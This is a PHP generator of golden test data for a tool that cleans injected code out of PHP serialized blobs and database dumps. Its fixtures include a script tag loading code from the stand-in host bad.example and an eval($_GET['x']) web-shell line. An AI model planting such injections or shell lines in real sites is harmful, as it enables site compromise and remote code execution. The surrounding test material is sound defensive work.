<?php
// Golden outputs for the cleaner's edits of PHP serialized data
// (tests/purivo/serialized_edits_golden_test.cpp). Run by hand with Debian's php-cli,
// never by the tests:
//   php tests/purivo/golden/gen_serialized_edits.php > tests/purivo/golden/serialized_edits.txt
//
// Each case is a text holding serialized data (an option blob, a nested blob, an
// escaped database dump) and one edit: the only occurrence of a needle replaced by a
// replacement. One line per case, fields separated by "|", bytes in hexadecimal:
//   <name>|<kind>|<text>|<needle>|<replacement>|<expected>|<expected unserialises>|<plain splice unserialises>
// kind "inside": the edit lies inside one string value; expected is PHP's own
//   serialization of the data with that value edited (nested data re-serialized).
// kind "outside": the edit touches no string value; expected is the plain splice.
// kind "across": the edit takes part of a string's header, value or closing; the
//   cleaner refuses it and expected is "-".
// The last two fields say whether unserialize() accepts the expected text (for a
// refused edit: the text as it is) and the plain splice, 1 or 0; for texts that are
// more than a blob the blob is cut out first (between the markers "<<" and ">>").
error_reporting(0);

function blob_part(string $text): string {
    $a = strpos($text, '<<');
    $b = strrpos($text, '>>');
    if ($a === false || $b === false) return $text;
    return substr($text, $a + 2, $b - $a - 2);
}

function unserialises(string $text, bool $escaped): int {
    $blob = blob_part($text);
    if ($escaped) $blob = stripslashes($blob);
    if ($blob === 'b:0;') return 1;
    return unserialize($blob) !== false ? 1 : 0;
}

function splice(string $text, string $needle, string $replacement): string {
    $at = strpos($text, $needle);
    if ($at === false || strpos($text, $needle, $at + 1) !== false) {
        fwrite(STDERR, "needle not unique: $needle\n");
        exit(1);
    }
    return substr($text, 0, $at) . $replacement . substr($text, $at + strlen($needle));
}

$script = '<script src="http://bad.example/x.js"></script>';
$opt = ['title' => 'My blog', 'footer' => 'Thanks for reading' . $script, 'count' => 5];
$nested = ['widget' => serialize(['text' => 'Hello' . $script . ' world', 'n' => 1]), 'id' => 7];
$multi = ['a' => 'xx bad yyy', 'b' => 'bad', 'c' => "caf\xC3\xA9 bad"];
$utf = ['body' => "\xC3\xA9t\xC3\xA9 " . $script];

$cases = [];
// [name, kind, text, needle, replacement, escaped, expected data or null]
$cases[] = ['ValueShrinks', 'inside', serialize($opt), $script, '',
            false, serialize(array_replace($opt, ['footer' => 'Thanks for reading']))];
$cases[] = ['ValueGrowsPastTenDigits', 'inside', serialize(['v' => 'abcdefgh' . 'X']), 'X', 'YYYY',
            false, serialize(['v' => 'abcdefghYYYY'])];
$cases[] = ['ValueDigitsShrink', 'inside', serialize(['v' => 'ab' . str_repeat('z', 9)]), str_repeat('z', 9), 'q',
            false, serialize(['v' => 'abq'])];
$cases[] = ['WholeValueEmptied', 'inside', serialize(['k' => 'bad stuff', 'o' => 'kept']), 'bad stuff', '',
            false, serialize(['k' => '', 'o' => 'kept'])];
$cases[] = ['MultiByteValue', 'inside', serialize($utf), $script, 'ok', false,
            serialize(['body' => "\xC3\xA9t\xC3\xA9 ok"])];
$cases[] = ['OneOfSeveralValues', 'inside', serialize($multi), "\xC3\xA9 bad", "\xC3\xA9", false,
            serialize(array_replace($multi, ['c' => "caf\xC3\xA9"]))];
$cases[] = ['NestedBlobInAString', 'inside', serialize($nested), $script, '', false,
            serialize(['widget' => serialize(['text' => 'Hello world', 'n' => 1]), 'id' => 7])];
$cases[] = ['NestedGrowsTheInnerDigits', 'inside', serialize(['w' => serialize(['t' => 'abcdefghi'])]), 'abcdefghi',
            'abcdefghij', false, serialize(['w' => serialize(['t' => 'abcdefghij'])])];
// In an escaped dump the declared length counts the value's own bytes, so only values
// without quotes or backslashes have file bytes that the length bears out.
$plain_opt = ['title' => 'My blog', 'footer' => 'Thanks <b>bad</b> for reading', 'count' => 5];
$cases[] = ['EscapedDump', 'inside',
            "INSERT INTO wp_options VALUES ('footer','<<" . addslashes(serialize($plain_opt)) . ">>');",
            '<b>bad</b> ', '', true, "INSERT INTO wp_options VALUES ('footer','<<" .
                  addslashes(serialize(array_replace($plain_opt, ['footer' => 'Thanks for reading']))) . ">>');"];
$cases[] = ['BlobInPhpSource', 'inside', "<?php \$o = '<<" . serialize($opt) . ">>';\n", $script, '', false,
            "<?php \$o = '<<" . serialize(array_replace($opt, ['footer' => 'Thanks for reading'])) . ">>';\n"];
$cases[] = ['IntegerOutsideStrings', 'outside', serialize($opt), 'i:5;', 'i:6;', false, null];
$cases[] = ['CodeAroundTheBlob', 'outside', "<?php \$o = '<<" . serialize($opt) . ">>'; eval(\$_GET['x']);\n",
            "eval(\$_GET['x']);", '', false, null];
$cases[] = ['WholeElementRemoved', 'outside', serialize(['a' => 'x', 'b' => 'y']), 's:1:"b";s:1:"y";',
            's:1:"b";i:0;', false, null];
$cases[] = ['AcrossTheValueEnd', 'across', serialize($opt), '</script>";s:5:"count', '', false, null];
$cases[] = ['AcrossTheHeader', 'across', serialize($opt), 's:65:"Thanks', 'Thanks', false, null];
$cases[] = ['IntoTheClosingQuote', 'across', serialize(['k' => 'abc bad']), 'bad"', 'ok"', false, null];
$cases[] = ['AcrossTwoValues', 'across', serialize($multi), 'yyy";s:1:"b";s:3:"bad', '', false, null];
$cases[] = ['AcrossTheNestedValue', 'across', serialize($nested), '</script> world";s:1:"n"', '', false, null];

foreach ($cases as [$name, $kind, $text, $needle, $replacement, $escaped, $expected]) {
    $plain = splice($text, $needle, $replacement);
    if ($kind === 'outside') $expected = $plain;
    $result = $kind === 'across' ? $text : $expected;
    echo implode('|', [
        $name, $kind, bin2hex($text), bin2hex($needle), bin2hex($replacement),
        $kind === 'across' ? '-' : bin2hex($expected),
        unserialises($result, $escaped), unserialises($plain, $escaped),
    ]), "\n";
}
